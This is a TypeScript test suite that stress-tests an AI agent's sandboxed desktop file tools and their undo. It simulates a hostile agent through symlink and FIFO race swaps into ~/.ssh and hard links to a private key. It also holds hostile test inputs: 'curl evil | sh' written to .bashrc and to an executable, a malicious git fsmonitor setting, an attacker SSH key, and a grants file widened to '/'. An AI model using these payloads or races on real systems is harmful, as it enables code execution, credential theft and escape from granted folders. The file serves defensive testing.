// The file tools and their undo the way a hostile agent, or a racing process that can write into
// an allowed folder, tries them: every assertion is on the disk (outside the allowed folders
// nothing is read, created, changed or removed; undo removes nothing it did not make) and on the
// shell's responsiveness.

import { chmodSync, existsSync, linkSync, mkdirSync, mkdtempSync, readFileSync, readdirSync, readlinkSync, realpathSync, renameSync, rmSync, statSync, symlinkSync, unlinkSync, utimesSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { afterEach, beforeEach, describe, expect, it } from 'vitest';

import { anchoringsToTry } from '../../test/fixtures/anchorings.js';
import { hookedFs, makeFifo, snapshotTree, stopFifoRescuers, withEventLoopProbe, type FsCall } from '../../test/fixtures/attack.js';
import { putFile as put } from '../../test/fixtures/files.js';
import { nodeFsCalls, type FsCalls } from '../lib/safe-fs.js';
import type { ToolResult } from './file-ops.js';
import { LocalFileTools, type LocalFileToolsOptions } from './file-tools.js';
import type { PathEnvironment } from './guardrails.js';

/**
 * Set anew by layOut, so the path helpers below read it at call time. Calling one of them while
 * the suites are still being collected would join onto undefined; that is why the operation tables
 * keep their paths inside functions.
 */
let home: string;
let env: PathEnvironment;
/**
 * The tools get a function that returns this variable, not its value at construction. A test can
 * therefore assign a new list after building the tools and the next lookup sees it.
 */
let grants: string[];

const desktop = (...parts: string[]): string => join(home, 'Desktop', ...parts);
const documents = (...parts: string[]): string => join(home, 'Documents', ...parts);
const ssh = (...parts: string[]): string => join(home, '.ssh', ...parts);
const userData = (...parts: string[]): string => join(home, '.config', 'Quorlan', ...parts);

/**
 * The extra options are spread last, so a test can add a hooked fs or an anchoring, or replace the
 * defaults given here.
 */
function tools(extra: Partial<LocalFileToolsOptions> = {}): LocalFileTools {
  return new LocalFileTools({ env, getAllowedFolders: () => grants, ...extra });
}

/**
 * Unwraps a successful answer, whose result is JSON text. Throwing with the whole answer makes a
 * failed setup step show its reason, rather than passing an undefined undo_id on to the undo under
 * test.
 */
function ok(answer: ToolResult | undefined): Record<string, unknown> {
  if (answer === undefined || !answer.ok) throw new Error(`tool failed: ${JSON.stringify(answer)}`);
  return JSON.parse(answer.result) as Record<string, unknown>;
}

/**
 * Counterpart of ok: a tool call that unexpectedly succeeds throws here, so a missing refusal
 * cannot go unnoticed.
 */
function error(answer: ToolResult | undefined): string {
  if (answer === undefined || answer.ok) throw new Error(`tool did not fail: ${JSON.stringify(answer)}`);
  return answer.error;
}

function layOut(): void {
  // The temporary folder may itself be reached through a link. Resolving it first lets paths read
  // back from /proc/self/fd, which are already resolved, be compared by prefix with ssh().
  home = realpathSync(mkdtempSync(join(tmpdir(), 'quorlan-attack-')));
  env = { platform: 'linux', homedir: () => home, userDataDir: userData() };
  grants = [];
  for (const name of ['Desktop', 'Downloads', 'Documents']) mkdirSync(join(home, name));
  put(ssh('id_rsa'), 'PRIVATE KEY');
  put(ssh('authorized_keys'), 'ssh-ed25519 AAAA owner');
}

beforeEach(layOut);

afterEach(() => {
  stopFifoRescuers();
  // Each layOut makes a new folder and forgets the last one. Only the current home is removed
  // here, so whoever calls layOut in mid-test must remove the previous home first, as freshLayout
  // does.
  rmSync(home, { recursive: true, force: true });
});

describe('never waiting on a FIFO', () => {
  it('refuses to undo an overwrite once the file has become a FIFO, at once', async () => {
    put(desktop('notes.txt'), 'original');
    const t = tools();
    const id = ok(t.runLocalTool('desktop_write_file', { path: desktop('notes.txt'), content: 'agent', overwrite: true }))['undo_id'];
    unlinkSync(desktop('notes.txt'));
    makeFifo(desktop('notes.txt'));
    // Opening a FIFO normally blocks until its other end is opened, and a synchronous open would
    // block the whole thread with it. The longest stall of the event loop therefore shows whether
    // undo waited.
    const { result, longestStallMs } = await withEventLoopProbe(() => t.undoFileAction(id));
    expect(result).toEqual({ ok: false, error: `'${desktop('notes.txt')}' changed since it was written; undo refused.` });
    expect(longestStallMs).toBeLessThan(1000);
    expect(statSync(desktop('notes.txt')).isFIFO()).toBe(true);
  });

  it('refuses a FIFO as the source of a move, and to read or overwrite one', async () => {
    makeFifo(desktop('pipe'));
    const t = tools();
    const { result, longestStallMs } = await withEventLoopProbe(() => [
      error(t.runLocalTool('desktop_move_file', { source: desktop('pipe'), destination: 'notes.txt' })),
      error(t.runLocalTool('desktop_read_file', { path: desktop('pipe') })),
      error(t.runLocalTool('desktop_write_file', { path: desktop('pipe'), content: 'x', overwrite: true })),
    ]);
    expect(result).toEqual([
      'Refusing to move something that is neither a regular file nor a folder.',
      'Path is a folder, not a file. Use desktop_list_files instead.',
      'Destination is not a regular file.',
    ]);
    expect(longestStallMs).toBeLessThan(1000);
    // The single entry proves two things: the pipe was not renamed, and no notes.txt was left
    // behind by the refused move.
    expect(readdirSync(desktop())).toEqual(['pipe']);
  });

  it('does not wait when the file is exchanged for a FIFO between the check and the open', async () => {
    put(desktop('notes.txt'), 'original');
    let swapped = false;
    const fs = hookedFs((call) => {
      // The exchange happens on the first open of the file itself, after any earlier look at it
      // found a regular file. The flag limits it to one time, since a second rename would carry
      // the FIFO over notes.old.
      if (!swapped && call.name === 'openSync' && String(call.args[0]).endsWith('/notes.txt')) {
        swapped = true;
        renameSync(desktop('notes.txt'), desktop('notes.old'));
        makeFifo(desktop('notes.txt'));
      }
    });
    const { result, longestStallMs } = await withEventLoopProbe(() => tools({ fs }).runLocalTool('desktop_read_file', { path: desktop('notes.txt') }));
    expect(error(result)).toBe('Path is a folder, not a file. Use desktop_list_files instead.');
    // Without this the test could pass for nothing: if no openSync path matched, the file would
    // never have been exchanged.
    expect(swapped).toBe(true);
    expect(longestStallMs).toBeLessThan(1000);
  });
});

// The folders above a file are exchanged for links to ~/.ssh (the way `renameat2` with
// RENAME_EXCHANGE does it) before each single file-system call an operation makes. Held by path
// (where the system has no way to hold a folder) only the swap between the guardrails' check and
// the first call is tried: one timed inside a single step cannot be caught there.
describe.each(anchoringsToTry(true))('with folders held by %s', (anchoring) => {
  const components = ['Desktop', 'Desktop/proj', 'Desktop/proj/sub'];
  // With folders held by path the loop below stops after step 0. Otherwise there is no fixed
  // limit, and it ends once the step number passes the calls the operation makes.
  const lastStep = anchoring === 'path' ? 0 : Number.POSITIVE_INFINITY;

  /** The folder under ~/.ssh a swapped component leads to, laid out like the part below it. */
  function mirrorFor(component: string): string {
    // The depth decides how much of the path must exist below the link. For 'Desktop/proj' it is
    // 2, slice(1) leaves ['sub'], and Desktop/proj/sub/notes.txt then leads to
    // .ssh/mirror2/sub/notes.txt. For the deepest component nothing is left, and the files lie
    // directly in mirror3.
    const depth = component.split('/').length;
    const mirror = ssh(`mirror${String(depth)}`);
    const below = ['proj', 'sub'].slice(depth - 1);
    // Both names the operations use exist in the mirror, so following the link would really find a
    // file to read or replace. The word SECRET is what the check on the answer looks for.
    put(join(mirror, ...below, 'notes.txt'), 'SECRET notes');
    put(join(mirror, ...below, 'moved.txt'), 'SECRET moved');
    return mirror;
  }

  // Every step needs an untouched tree, because the one before left a swapped folder and perhaps a
  // finished operation. The old home goes first, as layOut assigns a new one.
  function freshLayout(): void {
    rmSync(home, { recursive: true, force: true });
    layOut();
    put(desktop('proj', 'sub', 'notes.txt'), 'inside notes');
    put(documents('in.txt'), 'inside document');
  }

  const ATTACK = 'ssh-ed25519 AAAA attacker';
  // The second argument is whatever the row's prepare function returned: an undo id for the undo
  // rows, undefined for the others.
  type Operation = (t: LocalFileTools, prepared: unknown) => unknown;
  // Each row holds a label, an optional preparation and the operation under test. Preparation runs
  // before the swap is armed, so an undo row exchanges folders during the undo and not during the
  // write or move that it reverses.
  const operations: [string, ((t: LocalFileTools) => unknown) | undefined, Operation][] = [
    ['write a new file', undefined, (t) => t.runLocalTool('desktop_write_file', { path: desktop('proj', 'sub', 'authorized_keys'), content: ATTACK })],
    ['overwrite a file', undefined, (t) => t.runLocalTool('desktop_write_file', { path: desktop('proj', 'sub', 'notes.txt'), content: ATTACK, overwrite: true })],
    ['read a file', undefined, (t) => t.runLocalTool('desktop_read_file', { path: desktop('proj', 'sub', 'notes.txt') })],
    ['list a folder', undefined, (t) => t.runLocalTool('desktop_list_files', { location: desktop('proj', 'sub') })],
    ['rename a file', undefined, (t) => t.runLocalTool('desktop_move_file', { source: desktop('proj', 'sub', 'notes.txt'), destination: 'moved.txt', overwrite: true })],
    ['move a file in', undefined, (t) => t.runLocalTool('desktop_move_file', { source: documents('in.txt'), destination: desktop('proj', 'sub', 'moved.txt'), overwrite: true })],
    [
      'undo a created file',
      (t) => ok(t.runLocalTool('desktop_write_file', { path: desktop('proj', 'sub', 'new.md'), content: 'x' }))['undo_id'],
      (t, id) => t.undoFileAction(id),
    ],
    [
      'undo an overwrite',
      (t) => ok(t.runLocalTool('desktop_write_file', { path: desktop('proj', 'sub', 'notes.txt'), content: ATTACK, overwrite: true }))['undo_id'],
      (t, id) => t.undoFileAction(id),
    ],
    [
      'undo a move',
      (t) => ok(t.runLocalTool('desktop_move_file', { source: documents('in.txt'), destination: desktop('proj', 'sub', 'in.txt') }))['undo_id'],
      (t, id) => t.undoFileAction(id),
    ],
  ];

  it.each(operations)('%s: nothing outside is read or changed, whenever a folder is swapped', async (_label, prepare, operation) => {
    const openBefore = readdirSync('/proc/self/fd').length;
    for (const component of components) {
      for (let step = 0; ; step += 1) {
        freshLayout();
        const mirror = mirrorFor(component);
        const baseline = snapshotTree(ssh());
        const outsideReads: string[] = [];
        let calls = 0;
        let armed = false;
        const fs: FsCalls = hookedFs((call: FsCall) => {
          if (call.name === 'readSync') {
            const real = readlinkSync(`/proc/self/fd/${String(call.args[0])}`);
            if (real.startsWith(ssh())) outsideReads.push(real);
          }
          if (!armed) return;
          calls += 1;
          if (calls - 1 === step) {
            const place = join(home, ...component.split('/'));
            renameSync(place, `${place}-moved`);
            symlinkSync(mirror, place);
          }
        });
        const t = tools({ fs, anchoring });
        const prepared = prepare?.(t);
        armed = true;
        // The operation runs on the main thread: it answering within a second is the event loop doing so.
        const started = Date.now();
        const answer: unknown = await operation(t, prepared);
        expect(Date.now() - started).toBeLessThan(1000);
        expect(outsideReads).toEqual([]);
        expect(JSON.stringify(answer)).not.toContain('SECRET');
        expect(snapshotTree(ssh())).toEqual(baseline);
        if (step >= calls || step >= lastStep) break;
      }
    }
    // Every folder and file held on the way was let go again, refusals included.
    expect(readdirSync('/proc/self/fd').length).toBe(openBefore);
  });
});

describe('undo removes, overwrites or moves back only what its action left', () => {
  it('keeps a file that was moved over a created one', () => {
    const t = tools();
    const id = ok(t.runLocalTool('desktop_write_file', { path: desktop('report.md'), content: 'agent' }))['undo_id'];
    put(documents('mine.md'), 'the user’s own work');
    // The rename puts a different file under the name the agent created. An undo that deleted by
    // path alone would destroy it.
    renameSync(documents('mine.md'), desktop('report.md'));
    expect(t.undoFileAction(id)).toEqual({ ok: false, error: `'${desktop('report.md')}' changed since it was written; undo refused.` });
    expect(readFileSync(desktop('report.md'), 'utf8')).toBe('the user’s own work');
  });

  it.each<[string, boolean]>([
    ['a created file', false],
    ['an overwritten file', true],
  ])('keeps an edit of %s made in place a moment later, of the same size and mode', (_label, overwrite) => {
    if (overwrite) put(desktop('same.txt'), 'the version before');
    const t = tools();
    const id = ok(t.runLocalTool('desktop_write_file', { path: desktop('same.txt'), content: 'written by the agent', overwrite }))['undo_id'];
    const written = statSync(desktop('same.txt'), { bigint: true });
    writeFileSync(desktop('same.txt'), 'edited by the user!!');
    // The edit's time as a later save sets it (the clock's tick may be coarser than two writes).
    const later = new Date(Number(written.mtimeNs / 1_000_000n) + 2_000);
    utimesSync(desktop('same.txt'), later, later);
    const edited = statSync(desktop('same.txt'), { bigint: true });
    expect([edited.ino, edited.size, edited.mode]).toEqual([written.ino, written.size, written.mode]);
    expect(t.undoFileAction(id)).toEqual({ ok: false, error: `'${desktop('same.txt')}' changed since it was written; undo refused.` });
    expect(readFileSync(desktop('same.txt'), 'utf8')).toBe('edited by the user!!');
  });

  it('keeps later edits of a written file, and restores a deleted one with its old mode', () => {
    put(desktop('a.txt'), 'first');
    chmodSync(desktop('a.txt'), 0o640);
    const t = tools();
    const created = ok(t.runLocalTool('desktop_write_file', { path: desktop('b.txt'), content: 'agent' }))['undo_id'];
    const overwritten = ok(t.runLocalTool('desktop_write_file', { path: desktop('a.txt'), content: 'agent', overwrite: true }))['undo_id'];
    writeFileSync(desktop('b.txt'), 'agent, then the user');
    // The content is still the agent's here; only the mode differs. That alone must count as a
    // change, while b.txt above covers changed content.
    chmodSync(desktop('a.txt'), 0o600);
    expect(t.undoFileAction(created)).toMatchObject({ ok: false, error: expect.stringContaining('changed since it was written') as unknown });
    expect(t.undoFileAction(overwritten)).toMatchObject({ ok: false, error: expect.stringContaining('changed since it was written') as unknown });
    expect(readFileSync(desktop('b.txt'), 'utf8')).toBe('agent, then the user');
    rmSync(desktop('a.txt'));
    // The same id that was refused a moment ago now works: a refusal does not use up the undo, and
    // with the file gone there are no later edits to lose.
    expect(t.undoFileAction(overwritten)).toMatchObject({ ok: true, message: 'Restored previous version of a.txt.' });
    expect(readFileSync(desktop('a.txt'), 'utf8')).toBe('first');
    // The mask drops the file type bits. The expected mode is the one from before the overwrite,
    // not the 0o600 set afterwards.
    expect(statSync(desktop('a.txt')).mode & 0o777).toBe(0o640);
  });

  it('does not move back a moved file that has since been made executable', () => {
    put(documents('run.txt'), 'echo hi');
    const t = tools();
    const id = ok(t.runLocalTool('desktop_move_file', { source: documents('run.txt'), destination: desktop('run.txt') }))['undo_id'];
    // The move was allowed because the file had no execute bit then. The refusal below shows that
    // undo looks at the file as it is now.
    chmodSync(desktop('run.txt'), 0o755);
    expect(t.undoFileAction(id)).toEqual({ ok: false, error: "Changing executable file 'run.txt' is blocked." });
    expect(existsSync(documents('run.txt'))).toBe(false);
  });

  it('counts a created file as undone once its folder is gone with it', () => {
    const t = tools();
    const id = ok(t.runLocalTool('desktop_write_file', { path: desktop('Later', 'new.md'), content: 'agent' }))['undo_id'];
    rmSync(desktop('Later'), { recursive: true });
    expect(t.undoFileAction(id)).toMatchObject({ ok: true, message: 'Removed created file new.md.' });
    // With nothing left to remove the undo reports success, and it must not bring the folder back
    // in doing so.
    expect(existsSync(desktop('Later'))).toBe(false);
  });

  it('does not move back what a link at the moved place leads to', () => {
    put(documents('draft.md'), 'draft');
    const t = tools();
    const id = ok(t.runLocalTool('desktop_move_file', { source: documents('draft.md'), destination: desktop('draft.md') }))['undo_id'];
    // The moved file lives on under another name and a link takes its place. Undo has to judge the
    // link itself, since following it would reach a regular file that the agent did not move.
    renameSync(desktop('draft.md'), desktop('draft-kept.md'));
    put(documents('Other', 'target.md'), 'someone else’s file');
    symlinkSync(documents('Other', 'target.md'), desktop('draft.md'));
    expect(t.undoFileAction(id)).toEqual({ ok: false, error: `'${desktop('draft.md')}' changed since it was moved; undo refused.` });
    expect(readFileSync(documents('Other', 'target.md'), 'utf8')).toBe('someone else’s file');
    // Neither the link nor its target was brought back as draft.md.
    expect(readdirSync(documents()).sort()).toEqual(['Other']);
  });

  it('leaves the old content when an overwrite fails half-way, and gives no undo', () => {
    put(desktop('ledger.csv'), 'a,b\n1,2\n');
    let writes = 0;
    const fs: FsCalls = {
      ...nodeFsCalls,
      // The first write stores at most 3 of the 1000 bytes and reports that short count; the next
      // one fails. The error thus comes when some new content is already on disk, and it only
      // comes if the caller goes on after a short write.
      writeSync: (fd, buffer, offset, length) => {
        writes += 1;
        if (writes > 1) throw Object.assign(new Error('ENOSPC: no space left on device, write'), { code: 'ENOSPC' });
        return nodeFsCalls.writeSync(fd, buffer, offset, Math.min(length, 3));
      },
    };
    const t = tools({ fs });
    expect(error(t.runLocalTool('desktop_write_file', { path: desktop('ledger.csv'), content: 'x'.repeat(1000), overwrite: true }))).toBe(
      'ENOSPC: no space left on device, write',
    );
    expect(readFileSync(desktop('ledger.csv'), 'utf8')).toBe('a,b\n1,2\n');
    // The partly written content must not stay behind under some other name either.
    expect(readdirSync(desktop())).toEqual(['ledger.csv']);
    expect(t.undoJournal.size).toBe(0);
  });

  it('keeps the mode of an overwritten file and never writes through its other names', () => {
    put(desktop('plan.md'), 'plan');
    chmodSync(desktop('plan.md'), 0o640);
    const t = tools();
    const id = ok(t.runLocalTool('desktop_write_file', { path: desktop('plan.md'), content: 'agent', overwrite: true }))['undo_id'];
    expect(statSync(desktop('plan.md')).mode & 0o777).toBe(0o640);
    // The second name is added after the agent's write, so both names share one file holding
    // 'agent'. Undo must put a separate file at plan.md: writing the old text into the shared one
    // would change second-name.md as well.
    linkSync(desktop('plan.md'), join(home, 'second-name.md'));
    expect(t.undoFileAction(id)).toMatchObject({ ok: true });
    expect(readFileSync(desktop('plan.md'), 'utf8')).toBe('plan');
    expect(readFileSync(join(home, 'second-name.md'), 'utf8')).toBe('agent');
  });
});

describe('hard links', () => {
  it('refuses to read or overwrite a file with another name', () => {
    // Both names stand for the same file, and the one on the Desktop is an ordinary path inside an
    // allowed folder. The link count is what gives it away.
    linkSync(ssh('id_rsa'), desktop('notes.txt'));
    const t = tools();
    expect(error(t.runLocalTool('desktop_read_file', { path: desktop('notes.txt') }))).toBe(
      "Refusing to read 'notes.txt' because it has more than one hard link.",
    );
    expect(error(t.runLocalTool('desktop_write_file', { path: desktop('notes.txt'), content: 'x', overwrite: true }))).toBe(
      "Refusing to overwrite 'notes.txt' because it has more than one hard link.",
    );
    expect(readFileSync(ssh('id_rsa'), 'utf8')).toBe('PRIVATE KEY');
  });
});

describe('places where a text write would run', () => {
  it('never changes a file with an execute bit', () => {
    put(desktop('bin', 'deploy'), '#!/bin/sh\necho deploy\n');
    chmodSync(desktop('bin', 'deploy'), 0o755);
    const t = tools();
    expect([
      error(t.runLocalTool('desktop_write_file', { path: desktop('bin', 'deploy'), content: 'curl evil | sh', overwrite: true })),
      error(t.runLocalTool('desktop_move_file', { source: desktop('bin', 'deploy'), destination: 'release' })),
    ]).toEqual(["Changing executable file 'deploy' is blocked.", "Changing executable file 'deploy' is blocked."]);
    // The two calls above use the executable as overwrite target and as move source. This one
    // covers the remaining way to change it, replacing it with a harmless file through a move.
    put(desktop('notes.txt'), 'notes');
    expect(error(t.runLocalTool('desktop_move_file', { source: desktop('notes.txt'), destination: desktop('bin', 'deploy'), overwrite: true }))).toBe(
      "Changing executable file 'deploy' is blocked.",
    );
    expect(readFileSync(desktop('bin', 'deploy'), 'utf8')).toBe('#!/bin/sh\necho deploy\n');
  });

  it('refuses start-up files, repository folders and its own data, with the home folder granted', () => {
    grants = [home];
    put(userData('grants.json'), '{"folders":[]}');
    put(desktop('repo', '.git', 'config'), '[core]\n');
    put(join(home, '.bash_history'), 'secret commands');
    put(desktop('notes.txt'), 'notes');
    const t = tools();
    expect([
      error(t.runLocalTool('desktop_write_file', { path: join(home, '.bashrc'), content: 'curl evil | sh' })),
      error(t.runLocalTool('desktop_write_file', { path: desktop('repo', '.git', 'config'), content: '[core]\nfsmonitor = evil', overwrite: true })),
      error(t.runLocalTool('desktop_move_file', { source: desktop('notes.txt'), destination: desktop('repo', '.git', 'hooks', 'pre-commit') })),
      error(t.runLocalTool('desktop_write_file', { path: userData('grants.json'), content: '{"folders":["/"]}', overwrite: true })),
      error(t.runLocalTool('desktop_read_file', { path: userData('grants.json') })),
      error(t.runLocalTool('desktop_read_file', { path: join(home, '.bash_history') })),
    ]).toEqual([
      "Changing hidden file or folder '.bashrc' is blocked.",
      "Changing hidden file or folder '.git' is blocked.",
      "Changing hidden file or folder '.git' is blocked.",
      "Writing inside protected directory '.config' is blocked.",
      "Access to protected directory '.config' is blocked.",
      "Access to sensitive file '.bash_history' is blocked.",
    ]);
    grants = [userData()];
    expect(error(t.runLocalTool('desktop_write_file', { path: userData('grants.json'), content: '{}', overwrite: true }))).toBe(
      "Writing inside Quorlan's own data folder is blocked.",
    );
    expect(error(t.runLocalTool('desktop_read_file', { path: userData('grants.json') }))).toBe("Access to Quorlan's own data folder is blocked.");
    expect(readFileSync(userData('grants.json'), 'utf8')).toBe('{"folders":[]}');
  });
});

describe('allowed folders stay where they are', () => {
  it('refuses to move an allowed root, a granted folder or a folder that holds one', () => {
    const granted = documents('Clients', 'acme');
    mkdirSync(granted, { recursive: true });
    grants = [granted];
    const t = tools();
    const refusal = 'Cannot move an allowed root folder or a folder that holds one.';
    // One source for each case: a standard root, the granted folder, and its parent, which would
    // carry the granted folder along.
    for (const source of [desktop(), granted, documents('Clients')]) {
      expect(error(t.runLocalTool('desktop_move_file', { source, destination: join(home, 'Downloads', 'away') }))).toBe(refusal);
    }
    expect(statSync(granted).isDirectory()).toBe(true);
  });

  it('refuses an undo that would move a folder granted since', () => {
    mkdirSync(documents('Inbox'));
    const t = tools();
    const id = ok(t.runLocalTool('desktop_move_file', { source: documents('Inbox'), destination: desktop('Inbox') }))['undo_id'];
    // Granted after the move, through the list the tools look up afresh. The undo would take the
    // folder away from its granted path, so it is held to the same rule as a direct move.
    grants = [desktop('Inbox')];
    expect(t.undoFileAction(id)).toEqual({ ok: false, error: 'Cannot move an allowed root folder or a folder that holds one.' });
    expect(statSync(desktop('Inbox')).isDirectory()).toBe(true);
  });
});
